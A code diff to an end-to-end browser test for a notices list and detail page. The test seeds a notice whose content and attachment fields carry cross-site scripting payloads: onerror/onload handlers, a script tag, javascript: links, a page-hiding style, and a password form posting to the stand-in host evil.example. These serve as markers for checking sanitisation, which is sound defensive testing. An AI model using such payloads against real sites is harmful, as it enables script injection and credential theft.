@@ -1,11 +1,10 @@
 // Notices as a grid worker and an administrator read them: the paged list opened from the home,
 // the detail with its rich text, attachments and likes, in a phone-sized Chromium against the real
 // local services.
-import { join } from 'node:path';
-import Database from 'better-sqlite3';
 import { beforeAll, describe, expect, it } from 'vitest';
 import type { Page } from 'playwright-core';
 import { useJourney } from '../harness/journey.js';
+import { serviceData } from '../harness/serviceData.js';
 import { entry, openPhone, serviceSession, signIn } from './homes.support.js';
 
 const { service, browser } = useJourney();
@@ -19,32 +18,41 @@ const EXTRA = 8;
  * and attachment try to run script. The service has no operation that publishes notices, so they
  * go straight into the test's own fresh database.
  */
-function addNotices(dataDir: string) {
-  const db = new Database(join(dataDir, 'wardlight.db'));
-  const add = db.prepare(
-    'INSERT INTO notices (notice_title, notice_content, recommend, remark, attachment, view_count, create_time) VALUES (?, ?, ?, ?, ?, ?, ?)',
-  );
+async function addNotices() {
   const now = Date.now();
-  for (let i = 1; i <= EXTRA; i++)
-    add.run(`往期通知第${i}号`, `<p>往期通知正文${i}</p>`, 0, '', '', i, now - (30 + i) * DAY);
-  add.run(
-    HOSTILE,
-    '<p id="hostile">正文<img src="/profile/demo/cover-1.svg" onerror="window.__pwned=1" onload="window.__pwned=2">' +
-      '<script>window.__pwned=3</script></p><style>.wl-page{display:none}</style>' +
-      '<a href="javascript:window.__pwned=4">危险链接</a> <a href="/profile/demo/duty-roster.pdf">值班表</a>' +
-      '<form action="https://evil.example/"><input name="pwd"></form>',
-    0,
-    '',
-    '<img src=x onerror=window.__pwned=5>.pdf##javascript:window.__pwned=6',
-    0,
-    now - 60 * DAY,
+  const notice = (title: string, content: string, attachment: string, views: number, createTime: number) => ({
+    notice_title: title,
+    notice_content: content,
+    recommend: 0,
+    remark: '',
+    attachment,
+    view_count: views,
+    create_time: createTime,
+  });
+  const rows = Array.from({ length: EXTRA }, (_, k) =>
+    notice(`往期通知第${k + 1}号`, `<p>往期通知正文${k + 1}</p>`, '', k + 1, now - (31 + k) * DAY),
   );
-  db.close();
+  rows.push(
+    notice(
+      HOSTILE,
+      '<p id="hostile">正文<img src="/profile/demo/cover-1.svg" onerror="window.__pwned=1" onload="window.__pwned=2">' +
+        '<script>window.__pwned=3</script></p><style>.wl-page{display:none}</style>' +
+        '<a href="javascript:window.__pwned=4">危险链接</a> <a href="/profile/demo/duty-roster.pdf">值班表</a>' +
+        '<form action="https://evil.example/"><input name="pwd"></form>',
+      '<img src=x onerror=window.__pwned=5>.pdf##javascript:window.__pwned=6',
+      0,
+      now - 60 * DAY,
+    ),
+  );
+  const data = serviceData(service());
+  try {
+    await data.write.insertInto('notices').values(rows).execute();
+  } finally {
+    await data.close();
+  }
 }
 
-beforeAll(() => {
-  addNotices(service().dataDir);
-});
+beforeAll(addNotices);
 
 const onList = (page: Page) => page.locator('[data-route="/pages/list/list"]');
 const onDetail = (page: Page) => page.locator('[data-route="/pages/detail/detail"]');
